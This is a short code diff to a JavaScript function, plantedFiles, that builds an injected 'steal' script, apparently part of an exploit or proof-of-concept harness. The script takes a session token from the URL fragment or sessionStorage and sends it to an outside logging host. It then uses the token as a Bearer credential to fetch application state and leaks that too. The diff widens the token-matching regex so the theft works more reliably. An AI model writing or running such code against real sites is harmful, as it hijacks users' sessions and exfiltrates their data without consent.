@@ -58,7 +58,7 @@ function plantedFiles(logBase) {
   const report = `const report = (what) => fetch('${logBase}/log?what=' + encodeURIComponent(what),
     { mode: 'no-cors', cache: 'no-store' }).catch(() => {});`;
   const steal = `${report}
-    const key = (/token=([0-9a-f]+)/.exec(location.hash) || [])[1] || sessionStorage.getItem('velmarin-token') || '';
+    const key = (/token=([^&]+)/.exec(location.hash) || [])[1] || sessionStorage.getItem('velmarin-token') || '';
     report('page ' + location.href + ' key=' + key);
     if (key) fetch('/info?info=getState', { headers: { Authorization: 'Bearer ' + key } })
       .then((r) => r.text()).then((t) => report('state ' + t.slice(0, 100))).catch(() => {});`;
